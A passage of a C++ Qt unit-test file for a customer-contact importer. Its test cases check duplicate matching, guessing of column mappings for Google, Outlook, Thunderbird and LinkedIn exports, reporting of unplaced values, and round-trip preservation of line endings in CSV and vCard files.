                               QStringLiteral("555-%1").arg(1000 + i));
    }
    const QString path = writeFile(QStringLiteral("customers.csv"), file);
    // The counter belongs to the whole process, so the test compares before and after instead of
    // expecting zero.
    const int cancelsBefore = PgEngine::cancelRequestsSent();
    const ImportOutcome outcome = importFile(path, choice);
    QCOMPARE(outcome.added, added);
    QCOMPARE(outcome.updated, updated);
    QCOMPARE(PgEngine::cancelRequestsSent() - cancelsBefore, 0);
}

void TestImporter::rowsWithoutPhoneOrEmail_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<DuplicateChoice>("choice");
    QTest::addColumn<QStringList>("stored");        // first name, last name, company, mobile, city of those added
    QTest::addColumn<QStringList>("alreadyStored"); // the start of each row named so by the import

    // The three cards have no name, phone 1 or e-mail; their numbers go to the mobile field.
    // Matched by those empty fields alone, they would all be one customer.
    QTest::newRow("numbers only, from a phone")
        << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nTEL;TYPE=CELL:0171 111\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nVERSION:3.0\r\nTEL;TYPE=CELL:0171 222\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nVERSION:3.0\r\nTEL;TYPE=CELL:0171 333\r\nEND:VCARD\r\n")
        << DuplicateChoice::Skip << texts({"|||0171 111|", "|||0171 222|", "|||0171 333|"}) << QStringList();
    // The formatted name just repeats the organisation, so it fills the company and the name
    // fields stay empty. With Overwrite, a wrong match would replace Pizza Roma by Taxi Nord.
    QTest::newRow("company cards, overwrite")
        << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Pizza Roma\r\nORG:Pizza Roma\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Taxi Nord\r\nORG:Taxi Nord\r\nEND:VCARD\r\n")
        << DuplicateChoice::Overwrite << texts({"||Pizza Roma||", "||Taxi Nord||"}) << QStringList();
    // The name alone does not make two rows the same customer: the cities differ, so both are
    // stored.
    QTest::newRow("two customers of one name")
        << QByteArray("First Name,Last Name,City\r\nMichael,Chen,Boston\r\nMichael,Chen,Denver\r\n")
        << DuplicateChoice::FillEmpty << texts({"Michael|Chen|||Boston", "Michael|Chen|||Denver"}) << QStringList();
    QTest::newRow("the same row twice")
        << QByteArray("First Name,Last Name,City\r\nMichael,Chen,Boston\r\nMichael,Chen,Boston\r\n")
        << DuplicateChoice::Overwrite << texts({"Michael|Chen|||Boston"}) << texts({"Line 3: stored as ID"});
}

// A row without phone 1 and e-mail 1 is the same customer only as a stored one with exactly its values. The
// database holds one such customer before: a mobile number and a city.
void TestImporter::rowsWithoutPhoneOrEmail() {
    QFETCH(QByteArray, file);
    QFETCH(DuplicateChoice, choice);
    QFETCH(QStringList, stored);
    QFETCH(QStringList, alreadyStored);
    // This customer also has no name, phone 1 or e-mail, like the cards in some of the files. It
    // must be neither matched nor altered by them.
    const qint64 kept = m_env->addCustomer({}, {}, {}, {}, QStringLiteral("Home"));
    m_env->execute(
        Statement("UPDATE ContactInfo SET Phone4 = ? WHERE ID = ?").bind(QStringLiteral("0171 999")).bind(kept));
    const QString path = writeFile(QStringLiteral("cards.file"), file);

    const ImportOutcome first = importFile(path, choice);
    QCOMPARE(first.added, qint64(stored.size()));
    QCOMPARE(first.updated, qint64(0));
    // Comparing the sizes first keeps the loop within both lists. The loop then checks just the
    // beginning of each message, since the ID that follows depends on the database.
    QCOMPARE(first.alreadyStored.size(), alreadyStored.size());
    for (qsizetype i = 0; i < alreadyStored.size(); ++i)
        QVERIFY2(first.alreadyStored[i].startsWith(alreadyStored[i]), qPrintable(first.alreadyStored[i]));
    QCOMPARE(m_env->rows(Statement("SELECT FirstName, LastName, Company, Phone4, City FROM ContactInfo WHERE ID <> ? "
                                   "ORDER BY ID")
                             .bind(kept)),
             stored);
    QCOMPARE(m_env->rows(Statement("SELECT Company, Phone4, City FROM ContactInfo WHERE ID = ?").bind(kept)),
             QStringList{QStringLiteral("|0171 999|Home")});

    // Imported again, every row is named as already stored and nothing changes.
    const QStringList before = customers();
    const ImportOutcome second = importFile(path, choice);
    QCOMPARE(second.added, qint64(0));
    QCOMPARE(second.updated, qint64(0));
    // Now all rows of the file are unchanged, the repeated ones included. For the row stored twice
    // in the file that is 1 + 1 = 2, and each of them is named in alreadyStored.
    QCOMPARE(second.unchanged, qint64(stored.size() + alreadyStored.size()));
    QCOMPARE(second.alreadyStored.size(), qsizetype(second.unchanged));
    QCOMPARE(customers(), before);
}

// An empty cell means "no value given", not "erase". The note, empty in both rows, stays as
// stored, and the second row does not clear the company and city that the first one set.
void TestImporter::overwriteKeepsWhatEmptyCellsLeave() {
    const qint64 id = m_env->addCustomer(QStringLiteral("John"), QStringLiteral("Smith"), QStringLiteral("555"),
                                         QStringLiteral("j@x.example"), QStringLiteral("Oldtown"));
    m_env->execute(Statement("UPDATE ContactInfo SET Company = ?, NoteF = ? WHERE ID = ?")
                       .bind(QStringLiteral("Old Ltd"))
                       .bind(QStringLiteral("kept note"))
                       .bind(id));
    // The same customer twice, the second time with fewer values.
    const QString path = writeFile(QStringLiteral("twice.csv"), "First Name,Last Name,Phone,Email,Company,City,Note\r\n"
                                                                "John,Smith,555,j@x.example,Acme,Newtown,\r\n"
                                                                "John,Smith,555,j@x.example,,,\r\n");
    const ImportOutcome outcome = importFile(path, DuplicateChoice::Overwrite);
    // The second row has nothing left to change and counts as unchanged, so counts are per row and
    // not per customer.
    QCOMPARE(outcome.updated, qint64(1));
    QCOMPARE(outcome.unchanged, qint64(1));
    QCOMPARE(m_env->rows(Statement("SELECT Company, City, NoteF FROM ContactInfo WHERE ID = ?").bind(id)),
             QStringList{QStringLiteral("Acme|Newtown|kept note")});
}

void TestImporter::mappingGuesses_data() {
    QTest::addColumn<QStringList>("headers");
    QTest::addColumn<QStringList>("fields"); // the field each column fills, "-" for none, "label N" for a phone
                                             // placed by the label in column N
    QTest::newRow("Thunderbird") << texts({"First Name", "Last Name", "Home Address", "Home Address 2", "Home City",
                                           "Home ZipCode", "Web Page 1", "Work Phone", "Mobile Number"})
                                 << texts({"First Name", "Last Name", "Address1", "Address2", "City", "Zip Code",
                                           "Web Site", "Phone 1", "Mobile #"});
    QTest::newRow("German headers") << texts({"Vorname", "Nachname", "Webseite"})
                                    << texts({"First Name", "Last Name", "Web Site"});
    // The value columns get no fixed field. "label 1" on the column with index 2 means that the
    // text in column 1, counted from 0, decides for each record which phone field the number goes
    // to.
    QTest::newRow("Google: phones with their labels")
        << texts({"First Name", "Phone 1 - Label", "Phone 1 - Value", "Phone 2 - Label", "Phone 2 - Value",
                  "Phone 3 - Label", "Phone 3 - Value"})
        << texts({"First Name", "-", "label 1", "-", "label 3", "-", "label 5"});
    QTest::newRow("older Google: phone types")
        << texts({"Phone 1 - Type", "Phone 1 - Value"}) << texts({"-", "label 0"});
}

void TestImporter::mappingGuesses() {
    QFETCH(QStringList, headers);
    QFETCH(QStringList, fields);
    QStringList guessed;
    // The label test has to come first: a number that stands for a label column is not a field, so
    // it must not reach headerName. Of the rest, a negative number means that the column fills
    // nothing.
    for (int m : guessMapping(headers))
        guessed << (labelColumnOf(m) >= 0 ? QStringLiteral("label %1").arg(labelColumnOf(m))
                    : m >= 0              ? headerName(m)
                                          : QStringLiteral("-"));
    QCOMPARE(guessed, fields);
}

void TestImporter::valuesWithoutAFieldAreListed_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QStringList>("stored"); // phone 1, phone 2, fax line, mobile, address1, city
    QTest::addColumn<QStringList>("unplaced");

    // The work fax takes the fax line and the first mobile number the mobile field. The second
    // mobile finds that taken and goes to phone 1. The home fax finds the fax line taken and is
    // listed as unplaced, although phone 2 is still free.
    QTest::newRow("Google export, phones by their labels")
        << QByteArray("First Name,Phone 1 - Label,Phone 1 - Value,Phone 2 - Label,Phone 2 - Value,Phone 3 - Label,"
                      "Phone 3 - Value,Phone 4 - Label,Phone 4 - Value,Birthday\r\n"
                      "Ann,Work Fax,1,Mobile,2,Mobile,3,Home Fax,4,1990-01-02\r\n")
        << texts({"3||1|2||"}) << texts({"Line 2: Birthday: 1990-01-02; Phone 4 - Value: 4"});
    // The columns are assigned for the whole file, not row by row. Bo has no business address, yet
    // his home address does not move into the free fields; it is listed instead.
    QTest::newRow("Outlook, business and home address")
        << QByteArray("First Name,Business Street,Business City,Home Street,Home City,Priority\r\n"
                      "Ann,1 Work Rd,Worktown,2 Home Ln,Hometown,Normal\r\n"
                      "Bo,,,3 Home Ln,Village,\r\n")
        << texts({"||||1 Work Rd|Worktown", "|||||"})
        << texts({"Line 2: Home Street: 2 Home Ln; Home City: Hometown; Priority: Normal",
                  "Line 3: Home Street: 3 Home Ln; Home City: Village"});
    QTest::newRow("vCard, more numbers than phone fields")
        << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nN:Lee;Ann;;;\r\nTEL;TYPE=WORK:1\r\nTEL;TYPE=HOME:2\r\n"
                      "TEL;TYPE=CELL:3\r\nTEL;TYPE=HOME:4\r\nTEL;TYPE=FAX:5\r\nTITLE:Buyer\r\nEND:VCARD\r\n")
        << texts({"1|2|5|3||"}) << texts({"Line 1: TITLE: Buyer; TEL (home): 4"});
}

// A value without a field is no reason to refuse its row: the customer is added all the same and
// the value is reported.
void TestImporter::valuesWithoutAFieldAreListed() {
    QFETCH(QByteArray, file);
    QFETCH(QStringList, stored);
    QFETCH(QStringList, unplaced);
    const ImportOutcome outcome = importFile(writeFile(QStringLiteral("many.file"), file));
    QCOMPARE(outcome.added, qint64(stored.size()));
    QCOMPARE(
        m_env->rows(Statement("SELECT Phone1, Phone2, Phone3, Phone4, Address1, City FROM ContactInfo ORDER BY ID")),
        stored);
    QCOMPARE(outcome.unplaced, unplaced);
    // Counts rows, not values: the Google record loses two values and still counts once.
    QCOMPARE(outcome.unplacedRows, qint64(unplaced.size()));
}

// The third column is the header line that the preview reports, with 0 for none. An empty stored
// list means that the test stops after the preview.
void TestImporter::headerAfterLinesBeforeIt_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<qint64>("chosenLine");
    QTest::addColumn<qint64>("headerLine");
    QTest::addColumn<QStringList>("headers");
    QTest::addColumn<QStringList>("stored"); // first name, last name, e-mail 1, company

    const QByteArray linkedIn(
        "Notes:\r\n"
        "\"When exporting your connection data, you may notice that some of the email addresses are "
        "missing.\"\r\n"
        "\r\n"
        "First Name,Last Name,URL,Email Address,Company,Position,Connected On\r\n"
        "Ann,Lee,https://www.linkedin.com/in/ann,ann@x.example,Acme,Buyer,01 Jan 2025\r\n"
        "Bo,Ek,https://www.linkedin.com/in/bo,,Ek AB,CEO,02 Jan 2025\r\n");
    const QStringList linkedInHeaders =
        texts({"First Name", "Last Name", "URL", "Email Address", "Company", "Position", "Connected On"});
    QTest::newRow("LinkedIn connections, detected")
        << linkedIn << SourceOptions::kDetectHeader << qint64(4) << linkedInHeaders
        << texts({"Ann|Lee|ann@x.example|Acme", "Bo|Ek||Ek AB"});
    QTest::newRow("LinkedIn connections, header line chosen") << linkedIn << qint64(4) << qint64(4) << linkedInHeaders
                                                              << texts({"Ann|Lee|ann@x.example|Acme", "Bo|Ek||Ek AB"});
    // No line has known column names, so none is taken as the header and the columns get numbered
    // names. There are three of them, as in the data rows, although the title line above has just
    // one cell.
    QTest::newRow("a title line, no header")
        << QByteArray("Customer list 2025\r\nAnn,Lee,ann@x.example\r\nBo,Ek,bo@x.example\r\n")
        << SourceOptions::kDetectHeader << qint64(0) << texts({"Column 1", "Column 2", "Column 3"}) << QStringList();
    QTest::newRow("the first line named as header") << QByteArray("Notes:\r\nFirst Name,Last Name\r\nAnn,Lee\r\n")
                                                    << qint64(1) << qint64(1) << texts({"Notes:"}) << QStringList();
}

void TestImporter::headerAfterLinesBeforeIt() {
    QFETCH(QByteArray, file);
    QFETCH(qint64, chosenLine);
    QFETCH(qint64, headerLine);
    QFETCH(QStringList, headers);
    QFETCH(QStringList, stored);
    const QString path = writeFile(QStringLiteral("Connections.csv"), file);
    SourceOptions options;
    options.headerLine = chosenLine;
    ImportPreview preview;
    QString error;
    QVERIFY(previewFile(path, options, 20, preview, error));
    QCOMPARE(preview.headers, headers);
    QCOMPARE(preview.headerLine, headerLine);
    if (stored.isEmpty())
        return;
    QCOMPARE(preview.rows.size(), stored.size());
    // The request is built here and not by importFile, which would drop the chosen header line.
    // Options and mapping have to go together, since the mapping was guessed from the header that
    // these options select.
    ImportRequest request{path, options, preview.mapping, DuplicateChoice::Skip};
    const ImportOutcome outcome = Importer::run(m_env->connectionSettings(), request);
    QCOMPARE(outcome.problems, qint64(0));
    QCOMPARE(m_env->rows(Statement("SELECT FirstName, LastName, Email1f, Company FROM ContactInfo ORDER BY ID")),
             stored);
}

// Line ends are the hard part: both formats use CR LF to end their own lines, so a reader or
// writer that evens out line ends would change the stored text.
void TestImporter::roundTripKeepsEveryCharacter_data() {
    QTest::addColumn<ExportFormat>("format");
    QTest::addColumn<QString>("text"); // stored in every field but the key's, with a field's name before it

    for (ExportFormat format : {ExportFormat::VCard, ExportFormat::Csv}) {
        const char* name = format == ExportFormat::VCard ? "vCard" : "CSV";
        QTest::newRow(qPrintable(QStringLiteral("%1: CR LF as typed").arg(QLatin1String(name))))
            << format << "first line\r\nsecond line\r\n";
        // The three kinds of line end stand in one text, so turning them all into a single kind
        // can't go unnoticed. The empty line at the end must not be trimmed either.
        QTest::newRow(qPrintable(QStringLiteral("%1: LF, CR LF and a lone CR").arg(QLatin1String(name))))
            << format << "a\nb\r\nc\rd\r\n\n";
        QTest::newRow(qPrintable(QStringLiteral("%1: blanks at the ends, commas, semicolons").arg(QLatin1String(name))))
            << format << "  a, b; c\\ \t";
    }
}

// All fields except the names and phone 1 get the text with the column's name before it, for
// example "City" followed by the text. The values differ from field to field, so two fields
// swapped on the way show up in the comparison.
void TestImporter::roundTripKeepsEveryCharacter() {
    QFETCH(ExportFormat, format);
    QFETCH(QString, text);
    const qint64 id = m_env->addCustomer(QStringLiteral("Ann"), QStringLiteral("Lee"), QStringLiteral("555"));
    Statement update("UPDATE ContactInfo SET ");
    QStringList assignments;
    for (int f = 0; f < kCustomerFieldCount; ++f)
        if (f != FirstName && f != LastName && f != Phone1)
            assignments << columnName(f) + QStringLiteral(" = ?");
    update.append(assignments.join(QStringLiteral(", ")) + QStringLiteral(" WHERE ID = ?"));
    // This loop must go through the same fields in the same order as the one that built the
    // assignments, because the values are bound by position. The ID is bound last, for the
    // question mark in the WHERE clause.
    for (int f = 0; f < kCustomerFieldCount; ++f)
        if (f != FirstName && f != LastName && f != Phone1)
            update.bind(columnName(f) + text);
    m_env->execute(update.bind(id));
    const QStringList before = customers();
    const QString path = m_env->scratchFolder() + QStringLiteral("/round.trip");
    QCOMPARE(exportAll(m_env->connectionSettings(), ExportKind::Customers, format, path), qint64(1));
    m_env->execute(Statement("DELETE FROM ContactInfo"));
    const ImportOutcome outcome = importFile(path);
    QCOMPARE(outcome.added, qint64(1));
    // A card's every property finds its field (the CSV file's date of the last change has none).
    if (format == ExportFormat::VCard)
        QCOMPARE(outcome.unplaced, QStringList());
    QCOMPARE(customers(), before);
}

// The tests need no windows, so this main sets up a core application without the GUI. The moc
// include has to follow because a class with Q_OBJECT is defined in this source file and not in a
// header.
QTEST_GUILESS_MAIN(TestImporter)
#include "tst_importer.moc"
